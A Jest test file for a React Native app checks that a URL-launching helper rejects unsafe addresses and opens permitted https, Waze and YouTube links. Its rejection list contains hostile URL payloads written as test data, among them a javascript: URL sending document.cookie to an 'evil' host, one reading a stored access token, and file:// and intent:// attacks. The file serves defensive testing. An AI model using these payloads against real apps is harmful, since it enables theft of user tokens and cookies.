import React from 'react';
import { Text } from 'react-native';
import { act, screen } from '@testing-library/react-native';
import * as util from './util';
import { mountApp, settle, stackDepth } from '../test_support/shell';
import { launcherFake, resetLauncher } from '../platform/fakes/launcher';

jest.mock('../ui/notifications_page', () => require('../test_support/stub_screens').stubScreen('NotificationsPage'));

describe('launchURL with addresses from the server', () => {
  beforeEach(async () => {
    resetLauncher();
    await mountApp(<Text>Home</Text>);
    act(() => void util.loadPage(undefined, <Text>Web page</Text>));
    await screen.findByText('Web page');
  });

  // The system would open them all; the app must still refuse.
  test.each([
    'javascript:alert(localStorage.getItem("AccessToken"))',
    ' JavaScript:fetch("//evil/"+document.cookie)',
    'java\nscript:alert(1)',
    'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
    'file:///data/data/com.kelvara.app/databases/app.db',
    'intent://pay#Intent;package=com.evil;end',
    'httpx://kelvara.com/cert.pdf',
  ])('%j fails as an address that cannot be launched, closes nothing and opens nothing', async (url) => {
    await expect(util.launchURL(undefined, url)).rejects.toThrow('Could not launch ' + url);
    await settle();
    expect(stackDepth()).toBe(2);
    expect(launcherFake.opened).toEqual([]);
  });

  test('a checked address opens trimmed; maps and store apps are let through; outside is passed on', async () => {
    await act(() => util.launchURL(undefined, '  https://kelvara.com/cert.pdf ', { pop: false }));
    await act(() => util.launchURL(undefined, 'waze://?ll=3.1,101.6&navigate=yes&zoom=17', { pop: false }));
    await act(() => util.launchURL(undefined, 'https://m.youtube.com/watch?v=1', { pop: false, outside: true }));
    expect(stackDepth()).toBe(2);
    expect(launcherFake.opened).toEqual([
      'https://kelvara.com/cert.pdf',
      'waze://?ll=3.1,101.6&navigate=yes&zoom=17',
      'https://m.youtube.com/watch?v=1',
    ]);
    expect(launcherFake.openOptions).toEqual([undefined, undefined, { outside: true }]);
  });
});
